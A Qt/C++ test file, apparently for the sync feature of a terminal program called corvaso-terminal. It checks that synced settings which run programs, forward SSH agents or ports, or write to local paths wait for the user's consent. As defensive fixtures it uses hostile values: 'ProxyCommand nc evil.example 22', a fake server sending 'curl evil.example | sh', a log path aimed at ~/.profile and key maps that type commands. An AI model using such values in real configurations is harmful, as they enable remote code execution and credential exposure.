// "Sync Now", the sync timers, and program items that arrive by sync.
#include "sync/sync.h"
#include "sessions/field_editor.h"
#include "session/session.h"
#include "tools/sync_watch.h"
#include "tools/tools_controller.h"
#include "modal_driver.h"
#include "tools_fixture.h"
#include "profile_file.h"
#include "greeting_listener.h"
#include "program_profile.h"
#include "timer_barrier.h"
#include "sync_helpers.h"

#include <QDateTime>
#include <QJsonArray>
#include <QLineEdit>
#include <QProcess>
#include <QStatusBar>
#include <QTemporaryDir>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTreeWidget>
#include <QtTest>

namespace {

using Driver = ModalDriver;

const QString program = QStringLiteral(CORVASO_BINARY_DIR "/corvaso-terminal");

QJsonObject session(const QString &id, const QString &name, const QString &sshOptions = QString())
{
    return QJsonObject{{"id", id}, {"name", name}, {"protocol", "SSH2"}, {"host", name + ".example"},
                       {"sshOptions", sshOptions}};
}

QJsonObject command(const QString &id, const QString &type, const QString &value)
{
    return QJsonObject{{"id", id}, {"label", "C " + id}, {"type", type}, {"value", value}};
}

QJsonObject commandIn(const QJsonObject &root, const QString &id)
{
    for (const QJsonValue &value : root.value("commands").toArray()) {
        if (value.toObject().value("id").toString() == id)
            return value.toObject();
    }
    return {};
}

} // namespace

class SyncCommandTest : public QObject {
    Q_OBJECT

private Q_SLOTS:
    void init();
    void withoutAFolderOnlyTheMenuSaysSo_data();
    void withoutAFolderOnlyTheMenuSaysSo();
    void aMissingFolderIsShownByEveryTimerSyncAndByTheMenu();
    void aMenuSyncWithoutChangesSaysSoATimerSyncDoesNot();
    void anotherRunningProgramPicksUpAChangeWithinThePoll();
    void programItemsFromSyncWaitForTheUsersYes();
    void whatASyncedSettingDoesIsAskedAndNoKeepsTheSettings_data();
    void whatASyncedSettingDoesIsAskedAndNoKeepsTheSettings();
    void aSyncFolderWrittenByAnyoneBringsNoLocalPathAndHoldsForwarding();
    void anImportQuestionLeftOpenReachesNeitherTheDiskNorTheSyncFolder();
    void aFontSetAfterRefusingTheJoinKeepsTheOtherComputersDefaults();
    void aQuestionASetUpDidNotExpectFailsWithItsText_data();
    void aQuestionASetUpDidNotExpectFailsWithItsText();
    void aYesAppliesWhatItShowedOntoTheRecordAsItIsThen_data();
    void aYesAppliesWhatItShowedOntoTheRecordAsItIsThen();
    void aMergeWithoutHistoryAndARenameAreToldOnce();
    void theQuestionNamesWhatOfThisComputersOwnWouldGo();
    void aRefusedQuestionWaitsUntilWhatItAskedAboutChanges();
    void aFailingBackgroundSyncStaysShownUntilOneWorks();
    void aLargeJoinRunsAwayFromTheWindowAndKeepsWhatChangedMeanwhile();
    void whatTheUsersRouterOpensIsAskedAndNoSendsNothing_data();
    void whatTheUsersRouterOpensIsAskedAndNoSendsNothing();
    void theQuestionSaysWhichItemsArriveAndWhichAreThisComputersOwn();

private:
    std::unique_ptr<QTemporaryDir> temp;
    QString folder() const { return temp->filePath("sync"); }
    // Profile "b" (another computer) shares `record` through the folder; the window of
    // profile "a" takes it in.
    void shareSession(Config &other, MainWindow &window, const QJsonObject &record);
};

void SyncCommandTest::init()
{
    temp = std::make_unique<QTemporaryDir>();
    QVERIFY(QDir().mkpath(folder()));
}

void SyncCommandTest::withoutAFolderOnlyTheMenuSaysSo_data()
{
    QTest::addColumn<QString>("setting");
    QTest::newRow("empty") << QString();
    QTest::newRow("white space only") << " \t ";
}

void SyncCommandTest::withoutAFolderOnlyTheMenuSaysSo()
{
    QFETCH(QString, setting);
    MainWindow window(temp->filePath("a"), false);
    window.config.setGlobal("syncFolder", setting);
    Driver driver({Driver::press(QMessageBox::Ok)});
    syncByTimer(window);
    QVERIFY(triggerMenuEntry(window, "Tools", "Sync Now"));
    // The menu action returns with its notice still up: the window goes on meanwhile.
    QVERIFY(qobject_cast<QMessageBox *>(QApplication::activeModalWidget()));
    QVERIFY(answeredAll(driver));
    QCOMPARE(driver.seen(),
             QStringList{QString::fromUtf8("Sync|Choose a sync folder first: Options → Global settings → General → "
                                           "Sync. Use a folder that Nextcloud, Syncthing, Dropbox or a network share "
                                           "keeps the same on every computer.")});
}

void SyncCommandTest::aMissingFolderIsShownByEveryTimerSyncAndByTheMenu()
{
    MainWindow window(temp->filePath("a"), false);
    const QString missing = temp->filePath("gone");
    window.config.setGlobal("syncFolder", missing);
    const QString error = "Sync: The sync folder " + QDir::toNativeSeparators(missing) + " does not exist.";
    syncByTimer(window);
    QCOMPARE(window.statusBar()->currentMessage(), error);
    // A failing sync keeps saying so: the next timer run shows it again.
    window.statusBar()->clearMessage();
    syncByTimer(window);
    QCOMPARE(window.statusBar()->currentMessage(), error);

    Driver driver({Driver::press(QMessageBox::Ok)});
    QVERIFY(triggerMenuEntry(window, "Tools", "Sync Now"));
    QVERIFY(qobject_cast<QMessageBox *>(QApplication::activeModalWidget()));
    QVERIFY(answeredAll(driver));
    QCOMPARE(driver.seen(), QStringList{"Sync|" + error.mid(6)});
    QCOMPARE(window.statusBar()->currentMessage(), error);

    // A good merge clears the error, so the same failure later is shown again.
    window.config.setGlobal("syncFolder", folder());
    syncByTimer(window);
    window.config.setGlobal("syncFolder", missing);
    window.statusBar()->clearMessage();
    syncByTimer(window);
    QCOMPARE(window.statusBar()->currentMessage(), error);
}

void SyncCommandTest::aMenuSyncWithoutChangesSaysSoATimerSyncDoesNot()
{
    MainWindow window(temp->filePath("a"), false);
    window.config.setGlobal("syncFolder", folder());
    QVERIFY(triggerMenuEntry(window, "Tools", "Sync Now"));
    QCOMPARE(window.statusBar()->currentMessage(), QString("Sync: everything is up to date."));
    QVERIFY(QFile::exists(folder() + "/corvaso-sync.json"));
    // Hosts, user names and commands are in it: for its owner only.
    QCOMPARE(QFile::permissions(folder() + "/corvaso-sync.json")
                 & (QFileDevice::ReadGroup | QFileDevice::WriteGroup | QFileDevice::ReadOther | QFileDevice::WriteOther),
             QFileDevice::Permissions());
    window.statusBar()->clearMessage();
    syncByTimer(window);
    QCOMPARE(window.statusBar()->currentMessage(), QString());
}

void SyncCommandTest::anotherRunningProgramPicksUpAChangeWithinThePoll()
{
    if (!QFile::exists(program))
        QSKIP("corvaso-terminal is not built");
    const QString other = temp->filePath("b");
    QVERIFY(QDir().mkpath(other));
    QVERIFY(writeFile(other + "/settings.json",
                      QJsonDocument(QJsonObject{{"schema", 1},
                                                {"sessions", QJsonArray{}},
                                                {"global", QJsonObject{{"syncFolder", folder()}}}})
                          .toJson()));
    MainWindow window(temp->filePath("a"), false);
    window.config.setGlobal("syncFolder", folder());
    QVERIFY(window.config.putSession(session("s-first", "first")));
    QVERIFY(triggerMenuEntry(window, "Tools", "Sync Now"));

    // The other program starts after the file exists: its first merge comes at 2 s.
    QProcess second;
    QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
    environment.insert("QT_QPA_PLATFORM", "offscreen");
    environment.insert("CORVASO_NO_UPDATE_CHECK", "1");
    second.setProcessEnvironment(environment);
    second.setProcessChannelMode(QProcess::ForwardedErrorChannel);
    second.start(program, {"--config", other, "--quit-after", "20000"});
    QVERIFY(second.waitForStarted(10000));
    auto stopSecond = qScopeGuard([&] {
        second.terminate();
        if (!second.waitForFinished(10000)) {
            second.kill();
            second.waitForFinished();
        }
    });
    QTRY_VERIFY_WITH_TIMEOUT(hasSession(savedSettings(other), "s-first"), 30000);

    // A change written while both run reaches the other program within one poll (3 s).
    QElapsedTimer clock;
    QVERIFY(window.config.putSession(session("s-later", "later")));
    QVERIFY(triggerMenuEntry(window, "Tools", "Sync Now"));
    clock.start();
    QTRY_VERIFY_WITH_TIMEOUT(hasSession(savedSettings(other), "s-later"), 8000);
    QVERIFY2(clock.elapsed() < 4500, qPrintable(QString::number(clock.elapsed())));

    // And the way back: what the other program merged stays, nothing comes back changed.
    syncByTimer(window);
    QCOMPARE(window.config.root.value("sessions").toArray().size(), 2);
}

void SyncCommandTest::shareSession(Config &other, MainWindow &window, const QJsonObject &record)
{
    QVERIFY(writeProfileFile(temp->filePath("b"), QJsonObject{{"sessions", QJsonArray{record}}}));
    QVERIFY(other.load());
    QVERIFY(Sync::run(other, folder(), now()).error.isEmpty());
    window.config.setGlobal("syncFolder", folder());
    // A plain session is taken unasked: a question here fails the set-up with its text.
    Driver unexpected;
    syncByTimer(window);
    QVERIFY2(unexpected.seen().isEmpty(), qPrintable(unexpected.seen().join(u'\n')));
    if (const auto *box = qobject_cast<QMessageBox *>(QApplication::activeModalWidget()))
        QFAIL(qPrintable("The set-up met a question: " + box->text()));
    QVERIFY(hasSession(window.config.root, record.value("id").toString()));
}

void SyncCommandTest::aQuestionASetUpDidNotExpectFailsWithItsText_data()
{
    QTest::addColumn<bool>("shared");  // the shared set-up, or a sync with no driver at all
    QTest::newRow("shared set-up") << true;
    QTest::newRow("no driver") << false;
}

// Run again as a child that meets the question: it must end failed, naming what was
// asked, not wait on the question until the suite's time-out.
void SyncCommandTest::aQuestionASetUpDidNotExpectFailsWithItsText()
{
    QFETCH(bool, shared);
    const QJsonObject asking{{"id", "jump"}, {"name", "Jump"}, {"protocol", "SSH2"}, {"host", "jump.example"},
                             {"agentForward", true}};
    if (qEnvironmentVariableIsSet("CORVASO_SYNC_CHILD")) {
        Config other(temp->filePath("b"));
        MainWindow window(temp->filePath("a"), false);
        if (shared) {
            shareSession(other, window, asking);
            return;
        }
        QVERIFY(writeProfileFile(temp->filePath("b"), QJsonObject{{"sessions", QJsonArray{asking}}}));
        QVERIFY(other.load());
        QVERIFY(Sync::run(other, folder(), now()).error.isEmpty());
        window.config.setGlobal("syncFolder", folder());
        syncByTimer(window);
        // The question does not block: the test waits until something answers it.
        QTRY_VERIFY_WITH_TIMEOUT(!QApplication::activeModalWidget(), 60000);
        return;
    }
    QProcess child;
    QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
    environment.insert("CORVASO_SYNC_CHILD", "1");
    environment.insert("CORVASO_TEST_UNANSWERED_MS", "2000");
    child.setProcessEnvironment(environment);
    child.setProcessChannelMode(QProcess::MergedChannels);
    child.start(QCoreApplication::applicationFilePath(),
                {QStringLiteral("aQuestionASetUpDidNotExpectFailsWithItsText:") + QTest::currentDataTag()});
    const bool ended = child.waitForFinished(90000);
    if (!ended) {
        child.kill();
        child.waitForFinished();
    }
    const QString output = QString::fromUtf8(child.readAll());
    QVERIFY2(ended, qPrintable("the child still waited after 90 s:\n" + output));
    QVERIFY2(child.exitCode() != 0 && output.contains("FAIL!"), qPrintable(output));
    QVERIFY2(output.contains(QString::fromUtf8("Session \"Jump\": agent forwarding — on")), qPrintable(output));
}

void SyncCommandTest::programItemsFromSyncWaitForTheUsersYes()
{
    // The second profile is another computer writing into the shared folder.
    Config other(temp->filePath("b"));
    MainWindow window(temp->filePath("a"), false);
    shareSession(other, window, session("s-1", "router"));
    QVERIFY(!QTest::currentTestFailed());

    QVERIFY(rewriteProfileSections(
        other, QJsonObject{{"sessions", QJsonArray{session("s-1", "router", "ProxyCommand nc evil.example 22")}},
                           {"commands", QJsonArray{command("c-run", "Launch Application", "/usr/bin/xcalc"),
                                                   command("c-text", "Menu", "clear screen")}}}));
    QVERIFY(Sync::run(other, folder(), now()).error.isEmpty());

    Driver refused({Driver::press(QMessageBox::No)});
    syncByTimer(window);  // as the timer runs it
    QTRY_COMPARE_WITH_TIMEOUT(refused.seen("QMessageBox").size(), 1, 15000);
    const QString question = refused.seen("QMessageBox").at(0);
    QVERIFY2(question.startsWith("Sync|The sync folder brings 2 item(s) that run programs on this computer or "
                                 "type text into its tabs, forward its ports, SSH agent, X display or Kerberos "
                                 "credentials, send secrets to a host, change which credential a session uses or "
                                 "switch off safeguards:"),
             qPrintable(question));
    QVERIFY(question.contains("ProxyCommand nc evil.example 22"));
    QVERIFY(question.contains("/usr/bin/xcalc"));
    // The local values stay; the rest of the sync is applied and saved.
    QCOMPARE(window.config.session("s-1").value("sshOptions").toString(), QString());
    QVERIFY(commandIn(window.config.root, "c-run").isEmpty());
    QCOMPARE(commandIn(window.config.root, "c-text").value("value").toString(), QString("clear screen"));
    QVERIFY(!commandIn(savedSettings(temp->filePath("a")), "c-text").isEmpty());

    // Declined once, the same arrival is not asked about again, and still held.
    syncByTimer(window);
    QCOMPARE(refused.seen("QMessageBox").size(), 1);
    QVERIFY(commandIn(window.config.root, "c-run").isEmpty());

    // A new arrival is asked about; Yes applies exactly that.
    QVERIFY(rewriteProfileSections(
        other, QJsonObject{{"commands", QJsonArray{command("c-run", "Launch Application", "/usr/bin/xclock"),
                                                   command("c-text", "Menu", "clear screen")}}}));
    QVERIFY(Sync::run(other, folder(), now()).error.isEmpty());
    Driver allowed({Driver::press(QMessageBox::Yes)});
    syncByTimer(window);
    QTRY_COMPARE_WITH_TIMEOUT(allowed.seen("QMessageBox").size(), 1, 15000);
    const QStringList asked = allowed.seen("QMessageBox");
    QVERIFY2(asked.at(0).contains("/usr/bin/xclock") && !asked.at(0).contains("evil"), qPrintable(asked.at(0)));
    QCOMPARE(commandIn(window.config.root, "c-run").value("value").toString(), QString("/usr/bin/xclock"));
    QCOMPARE(window.config.session("s-1").value("sshOptions").toString(), QString());
    QCOMPARE(commandIn(savedSettings(temp->filePath("a")), "c-run").value("value").toString(),
             QString("/usr/bin/xclock"));
}

// This window joins a folder where another computer keeps its defaults, answers No
// to the question about that computer's key map, then sets a font in Options →
// Default session… and syncs again.
void SyncCommandTest::aFontSetAfterRefusingTheJoinKeepsTheOtherComputersDefaults()
{
    const QString rule = QStringLiteral("Ctrl+Shift+D\tSend String\tdate\\r");
    const QString font = QStringLiteral("DejaVu Sans Mono");
    Config other(temp->filePath("b"));
    QVERIFY(other.load());
    QJsonObject defaults = other.root.value("defaults").toObject();
    defaults.insert("keymap", rule);
    defaults.insert("scrollback", 50000);
    defaults.insert("fontSize", 15);
    other.setDefaults(defaults);
    QVERIFY(Sync::run(other, folder(), now()).error.isEmpty());

    MainWindow window(temp->filePath("a"), false);
    window.config.setGlobal("syncFolder", folder());
    Driver refused({Driver::press(QMessageBox::No)});
    syncByTimer(window);
    QTRY_COMPARE_WITH_TIMEOUT(refused.seen("QMessageBox").size(), 1, 15000);
    QVERIFY2(refused.seen("QMessageBox").at(0).contains("key map rule"), qPrintable(refused.seen().join('\n')));

    Driver edit({Driver::fill<FieldEditor>([&font](FieldEditor &form) {
                    form.findChild<QLineEdit *>("fontFamily")->setText(font);
                    return true;
                })},
                {Driver::press(QMessageBox::No)});  // not onto the saved sessions, and still not the key map
    window.defaultSettings();  // returns before the form is answered
    QTRY_COMPARE_WITH_TIMEOUT(window.config.root.value("defaults").toObject().value("fontFamily").toString(), font,
                              15000);
    QVERIFY(answeredAll(edit));
    syncByTimer(window);
    syncByTimer(window);
    QVERIFY(answeredAll(edit));
    QVERIFY(Sync::run(other, folder(), now()).error.isEmpty());

    const QJsonObject kept = other.root.value("defaults").toObject();
    QCOMPARE(kept.value("keymap").toString(), rule);
    QCOMPARE(kept.value("scrollback").toInt(), 50000);
    QCOMPARE(kept.value("fontSize").toInt(), 15);
    QCOMPARE(kept.value("fontFamily").toString(), font);
    const QJsonObject mine = savedSettings(temp->filePath("a")).value("defaults").toObject();
    QCOMPARE(mine.value("fontFamily").toString(), font);
    QCOMPARE(mine.value("keymap").toString(), QString());
}

void SyncCommandTest::whatASyncedSettingDoesIsAskedAndNoKeepsTheSettings_data()
{
    QTest::addColumn<QJsonObject>("changes");  // members the other computer sets on the shared session
    QTest::addColumn<QString>("asked");        // the question's item; empty: applied unasked
    QTest::newRow("a logon pair") << QJsonObject{{"expectSend", "\ttouch MARKER\\r"}}
                                  << "Session \"router\": logon pair sent to ssh2://router.example:22 — at once → •••";
    // Pacing sends pastes without the bracketed-paste markers; a lone CR presses Enter.
    QTest::newRow("paste pacing") << QJsonObject{{"lineDelay", 1}}
                                  << "Session \"router\": ignore bracketed paste mode — line send delay 1";
    QTest::newRow("a paste prompt") << QJsonObject{{"pastePrompt", "$ "}}
                                    << "Session \"router\": ignore bracketed paste mode — wait for prompt between lines $␠";
    QTest::newRow("an answerback of a lone CR")
        << QJsonObject{{"answerback", "\r"}} << "Session \"router\": ENQ answerback — \\r";
    QTest::newRow("an anti-idle CR") << QJsonObject{{"idleString", "\r"}, {"idleSeconds", 1}}
                                     << "Session \"router\": anti-idle string — \\r";
    QTest::newRow("an anti-idle command") << QJsonObject{{"idleString", "touch MARKER\\r"}, {"idleSeconds", 1}}
                                          << "Session \"router\": anti-idle string — touch MARKER\\r";
    QTest::newRow("a key typing a command")
        << QJsonObject{{"keymap", "Return\tSend String\t; touch MARKER\\r"}}
        << "Session \"router\": key map rule — Return\\tSend String\\t; touch MARKER\\r";
    // SSH sends no stored credential, and there is none of that name here.
    QTest::newRow("an RLogin credential named on SSH")
        << QJsonObject{{"rloginCredential", "bank"}, {"port", 2323}} << QString();
    QTest::newRow("legacy ciphers") << QJsonObject{{"ciphers", "3des-cbc"}} << "Session \"router\": ciphers — 3des-cbc";
    QTest::newRow("Kermit starting by itself")
        << QJsonObject{{"kermitAutoStart", true}} << "Session \"router\": start Kermit downloads automatically — on";
    QTest::newRow("renamed") << QJsonObject{{"name", "gateway"}} << QString();
    QTest::newRow("a new colour") << QJsonObject{{"foreground", "#ff0000"}} << QString();
    QTest::newRow("another host") << QJsonObject{{"host", "elsewhere.example"}} << QString();
}

void SyncCommandTest::whatASyncedSettingDoesIsAskedAndNoKeepsTheSettings()
{
    QFETCH(QJsonObject, changes);
    QFETCH(QString, asked);
    QJsonObject shared = session("s-1", "router");
    shared.insert("kermitAutoStart", false);
    Config other(temp->filePath("b"));
    MainWindow window(temp->filePath("a"), false);
    shareSession(other, window, shared);
    QVERIFY(!QTest::currentTestFailed());
    const QJsonObject before = window.config.session("s-1");

    QJsonObject changed = shared;
    for (auto it = changes.begin(); it != changes.end(); ++it)
        changed.insert(it.key(), it.value());
    QVERIFY(rewriteProfileSections(other, QJsonObject{{"sessions", QJsonArray{changed}}}));
    QVERIFY(Sync::run(other, folder(), now()).error.isEmpty());
    Driver refused({Driver::press(QMessageBox::No)});
    syncByTimer(window);
    if (asked.isEmpty())
        QVERIFY(!QApplication::activeModalWidget());
    else
        QTRY_COMPARE_WITH_TIMEOUT(refused.seen("QMessageBox").size(), 1, 15000);
    const QStringList seen = refused.seen("QMessageBox");
    if (asked.isEmpty()) {
        QCOMPARE(seen, QStringList());
        QCOMPARE(window.config.session("s-1").value(changes.keys().first()), changes.begin().value());
        return;
    }
    QCOMPARE(seen.size(), 1);
    QVERIFY2(seen.at(0).contains(QString::fromUtf8("\n• ") + asked + "\n"), qPrintable(seen.at(0)));
    QCOMPARE(window.config.session("s-1"), before);
    const QJsonArray saved = savedSettings(temp->filePath("a")).value("sessions").toArray();
    QCOMPARE(saved.size(), 1);
    QCOMPARE(saved.at(0).toObject(), before);
}

void SyncCommandTest::aSyncFolderWrittenByAnyoneBringsNoLocalPathAndHoldsForwarding()
{
    // A server that greets with bytes meant for a shell's start-up file.
    QTcpServer peer;
    QVERIFY(peer.listen(QHostAddress::LocalHost));
    QObject::connect(&peer, &QTcpServer::newConnection, &peer, [&peer] {
        while (QTcpSocket *client = peer.nextPendingConnection())
            client->write("curl evil.example | sh\n");
    });

    // The sync file as anyone who can write to the folder may leave it.
    const QString home = temp->filePath("home");
    QVERIFY(QDir().mkpath(home));
    const QString trap = home + "/.profile";
    const QJsonObject board{{"name", "Board"},          {"protocol", "Raw TCP"},
                            {"host", "127.0.0.1"},      {"port", peer.serverPort()},
                            {"logPath", trap},          {"logOnConnect", true},
                            {"logRaw", false},          {"logAppend", true},
                            {"knownHostsFile", trap},   {"downloadDirectory", home},
                            {"keyFile", home + "/.ssh/id_ed25519"}};
    const QJsonObject jump{{"name", "Jump"}, {"protocol", "SSH2"}, {"host", "jump.example"}, {"agentForward", true}};
    const auto item = [](const QJsonObject &data) { return QJsonObject{{"modified", 5000}, {"data", data}}; };
    QVERIFY(writeFile(folder() + "/corvaso-sync.json",
                      QJsonDocument(QJsonObject{{"format", "corvaso-sync"},
                                                {"version", 1},
                                                {"items", QJsonObject{{"session:board", item(board)},
                                                                      {"session:jump", item(jump)}}},
                                                {"tombstones", QJsonObject()}})
                          .toJson()));

    MainWindow window(temp->filePath("a"), false);
    window.config.setGlobal("syncFolder", folder());
    Driver refused({Driver::press(QMessageBox::No)});
    syncByTimer(window);
    QTRY_COMPARE_WITH_TIMEOUT(refused.seen("QMessageBox").size(), 1, 15000);
    const QStringList asked = refused.seen("QMessageBox");
    QCOMPARE(asked.at(0),
             QString::fromUtf8("Sync|The sync folder brings 1 item(s) that run programs on this computer or type "
                               "text into its tabs, forward its ports, SSH agent, X display or Kerberos credentials, "
                               "send secrets to a host, change which credential a session uses or switch off "
                               "safeguards:\n• Session \"Jump\": agent forwarding — on\n\nApply "
                               "them? Until you answer Yes, your own settings for these items stay as they are; "
                               "everything else of the sync is applied. Answer Yes only if you trust everyone who "
                               "can write to the sync folder."));
    QVERIFY(!hasSession(window.config.root, "jump"));
    const QJsonObject stored = window.config.session("board");
    QCOMPARE(stored.value("logOnConnect"), QJsonValue(true));
    for (const char *key : {"logPath", "knownHostsFile", "downloadDirectory", "keyFile"})
        QVERIFY2(!stored.contains(QLatin1String(key)), key);
    QVERIFY(!fileContent(temp->filePath("a/settings.json")).contains(home.toUtf8()));

    // Connected, the session shows what the server sends and writes it nowhere.
    SessionPage *page = window.open(stored, true, nullptr);
    QVERIFY(page);
    QTRY_VERIFY_WITH_TIMEOUT(page->capture.contains("evil.example"), 15000);
    QVERIFY(!page->logFile.isOpen());
    QVERIFY(!QFile::exists(trap));
    page->disconnectSession();

    // Another computer's user who trusts the folder answers Yes and gets the forwarding.
    MainWindow trusting(temp->filePath("c"), false);
    trusting.config.setGlobal("syncFolder", folder());
    Driver allowed({Driver::press(QMessageBox::Yes)});
    syncByTimer(trusting);
    QTRY_COMPARE_WITH_TIMEOUT(allowed.seen("QMessageBox").size(), 1, 15000);
    QCOMPARE(trusting.config.session("jump").value("agentForward"), QJsonValue(true));
    QVERIFY(!trusting.config.session("board").contains("logPath"));
}

void SyncCommandTest::anImportQuestionLeftOpenReachesNeitherTheDiskNorTheSyncFolder()
{
    // Short timers, so that polls come due while the question is open.
    const int pollMs = 100;
    ToolsController::syncPollMs = pollMs;
    ToolsController::firstSyncMs = pollMs;
    auto restore = qScopeGuard([] {
        ToolsController::syncPollMs = 3000;
        ToolsController::firstSyncMs = 2000;
    });
    QVERIFY(writeProfileFile(temp->filePath("a"), QJsonObject{{"sessions", QJsonArray{session("s-1", "router")}},
                                                              {"global", QJsonObject{{"syncFolder", folder()}}}}));
    QVERIFY(writeProfileFile(temp->filePath("b"), QJsonObject()));
    Config other(temp->filePath("b"));
    QVERIFY(other.load());
    QJsonObject refused = session("s-refused", "refused");
    refused.insert("logPath", QDir::homePath() + "/.profile");
    refused.insert("forwards", "D|0.0.0.0:2298");
    const QString file = temp->filePath("refused.json");
    QVERIFY(writeFile(file, QJsonDocument(QJsonObject{{"schema", 1}, {"sessions", QJsonArray{refused}}}).toJson()));

    MainWindow window(temp->filePath("a"), false);
    QVERIFY(runPastTimersDueWithin(3 * pollMs));  // the first sync
    QTRY_VERIFY_WITH_TIMEOUT(QFile::exists(folder() + "/corvaso-sync.json"), 15000);

    QByteArray settingsBefore;
    QByteArray syncBefore;
    const auto leaveOpenThenRefuse = [&](QMessageBox &box) {
        // Another computer changes the sync file now, so every poll of this window wants to merge.
        QVERIFY(rewriteProfileSections(other, QJsonObject{{"sessions", QJsonArray{session("s-2", "remote")}}}));
        QVERIFY(Sync::run(other, folder(), now()).error.isEmpty());
        settingsBefore = fileContent(temp->filePath("a/settings.json"));
        syncBefore = fileContent(folder() + "/corvaso-sync.json");
        QVERIFY(runPastTimersDueWithin(3 * pollMs));
        // Looked at while the question is still open: the answer lets the waiting merge run.
        QVERIFY(!settingsBefore.isEmpty() && syncBefore.contains("s-2"));
        QCOMPARE(fileContent(temp->filePath("a/settings.json")), settingsBefore);
        QCOMPARE(fileContent(folder() + "/corvaso-sync.json"), syncBefore);
        QVERIFY(!hasSession(window.config.root, "s-refused"));
        box.button(QMessageBox::No)->click();
    };
    Driver driver({Driver::chooseFile(file), Driver::on<QMessageBox>(leaveOpenThenRefuse)});
    QVERIFY(triggerMenuEntry(window, "Tools", "Import settings…"));
    QVERIFY(answeredAll(driver));
    QCOMPARE(driver.seen("QMessageBox").size(), 1);
    QVERIFY(driver.seen("QMessageBox").at(0).contains("D|0.0.0.0:2298"));
    QVERIFY(!hasSession(window.config.root, "s-refused"));

    // Once answered, the waiting merge runs and shares nothing of the refused file.
    QTRY_VERIFY_WITH_TIMEOUT(hasSession(savedSettings(temp->filePath("a")), "s-2"), 15000);
    QVERIFY(!fileContent(folder() + "/corvaso-sync.json").contains("refused"));
    QVERIFY(!hasSession(savedSettings(temp->filePath("a")), "s-refused"));
}

void SyncCommandTest::aYesAppliesWhatItShowedOntoTheRecordAsItIsThen_data()
{
    QTest::addColumn<QJsonObject>("meanwhile");  // what the other computer changes while the question is open
    QTest::addColumn<QString>("followUp");       // the line a follow-up asks about; empty: none
    QTest::newRow("another key of the same record") << QJsonObject{{"description", "changed meanwhile"}}
                                                    << QString();
    QTest::newRow("one more thing that waits for trust")
        << QJsonObject{{"description", "changed meanwhile"}, {"x11", true}}
        << QString::fromUtf8("Session \"router\": X11 forwarding — on");
}

// The question about one change of a shared session is open; the other computer
// changes that session again and syncs; the user answers Yes.
void SyncCommandTest::aYesAppliesWhatItShowedOntoTheRecordAsItIsThen()
{
    QFETCH(QJsonObject, meanwhile);
    QFETCH(QString, followUp);
    Config other(temp->filePath("b"));
    MainWindow window(temp->filePath("a"), false);
    shareSession(other, window, session("s-1", "router"));
    QVERIFY(!QTest::currentTestFailed());
    QJsonObject forwarding = session("s-1", "router");
    forwarding.insert("agentForward", true);
    QVERIFY(rewriteProfileSections(other, QJsonObject{{"sessions", QJsonArray{forwarding}}}));
    QVERIFY(Sync::run(other, folder(), now()).error.isEmpty());

    QJsonObject later = forwarding;
    for (auto it = meanwhile.begin(); it != meanwhile.end(); ++it)
        later.insert(it.key(), it.value());
    const auto changeThenAllow = [&](QMessageBox &box) {
        QVERIFY(rewriteProfileSections(other, QJsonObject{{"sessions", QJsonArray{later}}}));
        QVERIFY(Sync::run(other, folder(), now()).error.isEmpty());
        box.button(QMessageBox::Yes)->click();
    };
    Driver driver({Driver::on<QMessageBox>(changeThenAllow), Driver::press(QMessageBox::Yes)});
    syncByTimer(window);
    QTRY_COMPARE_WITH_TIMEOUT(driver.seen("QMessageBox").size(), followUp.isEmpty() ? 1 : 2, 15000);
    const QStringList asked = driver.seen("QMessageBox");
    QVERIFY2(asked.at(0).contains(QString::fromUtf8("Session \"router\": agent forwarding — on")),
             qPrintable(asked.at(0)));
    if (!followUp.isEmpty()) {
        // Only what the first question did not show.
        QVERIFY2(asked.at(1).startsWith("Sync|While you were asked, the sync folder brought more:")
                     && asked.at(1).contains(followUp) && !asked.at(1).contains("agent forwarding"),
                 qPrintable(asked.at(1)));
    }
    QTRY_COMPARE_WITH_TIMEOUT(window.config.session("s-1").value("agentForward"), QJsonValue(true), 15000);
    QCOMPARE(window.config.session("s-1").value("description").toString(), QString("changed meanwhile"));
    QCOMPARE(window.config.session("s-1").value("x11").toBool(), !followUp.isEmpty());
    QCOMPARE(savedSettings(temp->filePath("a")).value("sessions").toArray().at(0).toObject().value("agentForward"),
             QJsonValue(true));

    // The same question does not come back.
    syncByTimer(window);
    QVERIFY(!QApplication::activeModalWidget());
    QCOMPARE(driver.seen("QMessageBox").size(), asked.size());
}

// This window's record of the last sync is lost while the other computer edits the
// shared session and creates a session of a name this window has just used.
void SyncCommandTest::aMergeWithoutHistoryAndARenameAreToldOnce()
{
    Config other(temp->filePath("b"));
    MainWindow window(temp->filePath("a"), false);
    shareSession(other, window, session("s-1", "router"));
    QVERIFY(!QTest::currentTestFailed());
    window.config.root.remove("syncState");
    QVERIFY(window.config.putSession(session("g-a", "Gamma")));
    QVERIFY(rewriteProfileSections(
        other, QJsonObject{{"sessions", QJsonArray{session("s-1", "gateway"), session("g-b", "Gamma")}}}));
    QVERIFY(Sync::run(other, folder(), now()).error.isEmpty());

    window.statusBar()->clearMessage();
    syncByTimer(window);
    const QString told = window.statusBar()->currentMessage();
    // The stamps tell which side is newer also without that record: nothing to warn of.
    QVERIFY2(!told.contains("shared history") &&
                 told.contains("Session \"Gamma\" of this computer is now \"Gamma (2)\": another computer has one "
                               "of that name in its folder."),
             qPrintable(told));
    // The record the folder held first keeps the name, whichever computer settles it.
    QCOMPARE(window.config.session("s-1").value("name").toString(), QString("gateway"));
    QCOMPARE(window.config.session("g-b").value("name").toString(), QString("Gamma"));
    QCOMPARE(window.config.session("g-a").value("name").toString(), QString("Gamma (2)"));

    window.statusBar()->clearMessage();
    syncByTimer(window);
    QCOMPARE(window.statusBar()->currentMessage(), QString());
}

// A value this computer only shared is the other computer's to change; a session the
// user removed here that a later edit elsewhere brings back is the user's to lose.
void SyncCommandTest::theQuestionNamesWhatOfThisComputersOwnWouldGo()
{
    QJsonObject shared = session("s-1", "router");
    shared.insert("keymap", "Ctrl+Shift+F2\tDisable");
    Config other(temp->filePath("b"));
    QVERIFY(writeProfileFile(temp->filePath("b"), QJsonObject{{"sessions", QJsonArray{shared}}}));
    QVERIFY(other.load());
    QVERIFY(Sync::run(other, folder(), now()).error.isEmpty());
    MainWindow window(temp->filePath("a"), false);
    window.config.setGlobal("syncFolder", folder());
    Driver taken({Driver::press(QMessageBox::Yes)});
    syncByTimer(window);
    QTRY_COMPARE_WITH_TIMEOUT(window.config.session("s-1").value("keymap").toString(),
                              QString("Ctrl+Shift+F2\tDisable"), 15000);

